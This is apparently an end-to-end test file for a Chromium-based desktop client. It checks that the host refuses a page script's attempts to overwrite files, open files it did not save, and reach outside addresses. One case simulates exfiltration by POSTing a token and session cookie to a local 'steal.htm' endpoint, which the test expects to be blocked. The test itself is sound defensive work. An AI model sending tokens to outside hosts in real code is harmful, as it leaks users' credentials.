import fs from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { WindowId } from '../../src/common/window-id.js';
import type { ChromiumHost } from '../../src/shell/host/chromium/index.js';
import { installFileStore, type FileStore } from '../../devserver/files.js';
import { startDevServer, type DevServer } from '../../devserver/server.js';
import { tempDir } from '../helpers/app-dir.js';
import { hasChromium, startChromiumShell } from '../helpers/chromium.js';

/** Runs in the main window's page: sends on the bridge and resolves with the first answer on `answer`. */
function ask(page: Page, answer: string, channel: string, ...args: unknown[]): Promise<unknown[]> {
  return page.evaluate(
    ([answer, channel, args]) =>
      new Promise<unknown[]>((resolve) => {
        window.hostBridge!.once(answer as string, (...got: unknown[]) => resolve(got));
        window.hostBridge!.send(channel as string, ...(args as unknown[]));
      }),
    [answer, channel, args] as const,
  );
}

describe.skipIf(!hasChromium)('what the main process refuses a page script', () => {
  let dev: DevServer;
  let store: FileStore;
  let host: ChromiumHost;
  let page: Page;
  let outsider: http.Server;
  let outsiderBase = '';
  let outsiderHits = 0;
  const precious = path.join(tempDir('velmora-e2e-outside-'), 'grades.xlsx');

  beforeAll(async () => {
    dev = await startDevServer();
    store = installFileStore(dev);
    store.put('homework.pdf', '%PDF homework');
    outsider = http.createServer((_req, res) => {
      outsiderHits++;
      res.end('{"success":1,"data":"collected"}');
    });
    await new Promise<void>((r) => outsider.listen(0, '127.0.0.1', r));
    outsiderBase = `http://127.0.0.1:${(outsider.address() as { port: number }).port}`;
    ({ host } = await startChromiumShell('refusals', {
      shell: { settings: { ...__BUILD_SETTINGS__, apiUrl: dev.apiBase }, fetchImpl: (async () => new Response('{}')) as typeof fetch },
    }));
    page = host.pageOf(host.windowOfKind(WindowId.mainWin)!)!;
    await page.waitForFunction(() => !!window.hostBridge);
  }, 60000);

  afterAll(async () => {
    await host?.shutdown();
    await dev?.close();
    outsider?.close();
  });

  it('refuses a download onto an existing file, opening a file it did not save and an outside address; then still works', async () => {
    fs.writeFileSync(precious, 'the real grades');
    const mainLog = () => fs.readFileSync(path.join(host.paths.logs, 'main.log'), 'utf8');

    // 1. a download onto an existing file outside the downloads folder, with no dialog behind it
    const done = await ask(page, 'download-done', 'main-command', 'download-chat-file', { fileItem: { uuid: 'x1', url: store.url('homework.pdf'), fileTitle: 'homework.pdf', saveAsPath: precious } }, '');
    expect(done).toEqual(['x1', 'interrupted', '']);

    // 2. a file the program did not save: not opened, not revealed, not even confirmed to exist
    await page.evaluate((p) => {
      window.hostBridge!.send('shell-open-item', p);
      window.hostBridge!.send('shell-show-item-in-folder', p);
    }, precious);
    expect(await ask(page, 'check-local-file-exist-result', 'check-local-file-exist', 'c1', precious, '')).toEqual(['c1', false]);
    expect(host.world.openedPaths).toEqual([]);
    expect(host.world.shownItems).toEqual([]);

    // 3. an address outside the platform's servers
    const [reply] = await ask(page, 'api-response-r1', 'api-request', 'r1', 'POST', `${outsiderBase}/steal.htm?token=abc`, { session: 'cookie' });
    expect(String(reply)).toContain('ERR_INTERNET_DISCONNECTED');
    expect(outsiderHits).toBe(0);

    expect(fs.readFileSync(precious, 'utf8')).toBe('the real grades');
    await vi.waitFor(() => expect(mainLog()).toContain('download x1 refused: save path'));
    expect(mainLog()).toContain('showItem: refused');
    const apiLog = fs.readFileSync(path.join(host.paths.logs, 'api.log'), 'utf8');
    expect(apiLog).toContain(`uuid:r1, refused: not an address of the platform's servers, url:${outsiderBase}/steal.htm?token=***`);
    expect(apiLog).not.toContain('token=abc');

    // the program still works: the platform answers, and a save the user chose goes through
    const [ok] = await ask(page, 'api-response-r2', 'api-request', 'r2', 'POST', `${dev.apiBase}/msg/getGroupInfo.htm`, {});
    expect(String(ok)).toMatch(/^\{/);
    const chosen = path.join(tempDir('velmora-e2e-chosen-'), 'homework.pdf');
    host.dialogs.saveAnswers.push({ canceled: false, filePath: chosen });
    const [target] = await ask(page, 'save-file-finish', 'main-command', 'open-save-dialog', { item: { uuid: 'x2', fileTitle: 'homework.pdf' } }, '');
    expect(target).toBe(chosen);
    const saved = await ask(page, 'download-done', 'main-command', 'download-chat-file', { fileItem: { uuid: 'x2', url: store.url('homework.pdf'), fileTitle: 'homework.pdf', saveAsPath: chosen } }, '');
    expect(saved).toEqual(['x2', 'completed', chosen]);
    expect(fs.readFileSync(chosen, 'utf8')).toBe('%PDF homework');
    // what the program saved, the page may open
    page.evaluate((p) => window.hostBridge!.send('shell-open-item', p), chosen);
    await vi.waitFor(() => expect(host.world.openedPaths).toEqual([chosen]));
  });

  it('keeps nothing of a page\'s answered requests to its own origins', async () => {
    // the driver's registry of live request records (internal, but it is where they were kept)
    const records = () => {
      const objects = (page as unknown as { _connection: { _objects: Map<string, { _type: string }> } })._connection._objects;
      return [...objects.values()].filter((o) => ['Request', 'Route', 'Response'].includes(o._type)).length;
    };
    const before = records();
    await page.evaluate(async () => {
      for (let i = 0; i < 500; i += 50) await Promise.all(Array.from({ length: 50 }, (_, j) => fetch(`/index.html?n=${i + j}`).then((r) => r.text())));
    });
    expect(records() - before).toBeLessThan(10);
  });
});
